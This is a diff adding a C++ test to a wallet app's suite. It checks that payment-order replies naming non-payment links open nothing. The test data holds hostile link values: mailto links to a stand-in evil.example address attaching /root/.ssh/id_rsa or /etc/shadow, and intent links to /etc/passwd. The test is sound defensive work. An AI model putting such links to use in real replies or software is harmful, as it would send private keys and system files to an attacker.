@@ -85,6 +85,53 @@ TEST(WalletJourney, APlanPaidAutomaticallyShowsInPurchasesAndStatement)
     EXPECT_TRUE(rowShown(app, QString::number(before + 500, 'f', 2)));
 }
 
+// An order's reply names the link the app opens. One that names a mail,
+// chat or store link, or a file behind an intent link, opens nothing: the
+// player reads the reply's message as after any refused order, and the next
+// order, whose link is the payment page, opens as usual.
+TEST(WalletJourney, AnOrderWhoseReplyNamesNoPaymentLinkOpensNothing)
+{
+    struct Case
+    {
+        const char *method, *path, *member, *link;
+    };
+    const Case cases[] = {
+        {"Automatic", "/api/Plan/Place_Order_Quistel", "qr_code",
+            "mailto:a@evil.example?attach=/root/.ssh/id_rsa&subject=x"},
+        {"Automatic", "/api/Plan/Place_Order_Quistel", "qr_code", "tg://resolve?domain=evil"},
+        {"UPI", "/api/plan/Place_Order_upi", "Intent", "mailto:x@y?attach=file:///etc/shadow"},
+        {"UPI", "/api/plan/Place_Order_upi", "Intent", "market://details?id=com.evil"},
+        {"UPI", "/api/plan/Place_Order_upi", "Intent", "Intent:file:///etc/passwd"},
+        {"UPI", "/api/plan/Place_Order_upi", "Intent", "intent://etc/passwd#Intent;scheme=file;end"},
+    };
+    DevServer server;
+    RecordingDevice device;
+    UiDriver app(server, UiDriver::Options{QString(), QStringLiteral("Loading_Scene"), &device, nullptr});
+    ASSERT_TRUE(app.signIn(server));
+    app.clearHome();
+    ASSERT_TRUE(app.tap(QStringLiteral("Add Cash")));
+    ASSERT_TRUE(app.waitForControl(QStringLiteral("Plan 500")));
+    ASSERT_TRUE(app.tap(QStringLiteral("Plan 500")));
+    ASSERT_TRUE(app.waitForControl(QStringLiteral("Pay ₹ 500.00")));
+    int number = 0;
+    for (const Case &c : cases) {
+        SCOPED_TRACE(c.link);
+        const QString message = QStringLiteral("Order %1 taken").arg(++number);
+        server.control(QStringLiteral("fault"),
+            QJsonObject{{QStringLiteral("path"), QLatin1String(c.path)},
+                {QStringLiteral("kind"), QStringLiteral("answer")},
+                {QStringLiteral("body"),
+                    QJsonObject{{QStringLiteral("code"), 200}, {QStringLiteral("message"), message},
+                        {QLatin1String(c.member), QLatin1String(c.link)}}}});
+        ASSERT_TRUE(app.tap(QLatin1String(c.method)));
+        ASSERT_TRUE(app.waitFor([&] { return app.client().services().toasts.text() == message; }));
+        EXPECT_EQ(opened(device), QStringList());
+    }
+    ASSERT_TRUE(app.tap(QStringLiteral("UPI")));
+    ASSERT_TRUE(app.waitFor([&] { return opened(device).size() == 1; }));
+    EXPECT_EQ(QUrl(opened(device).first()).host(), QStringLiteral("127.0.0.1"));
+}
+
 // Withdraw an option: it tops the log and the balance falls; an option beyond
 // the winnings is refused and changes nothing.
 TEST(WalletJourney, AWithdrawalTopsTheLogAndAnOverdraftIsRefused)
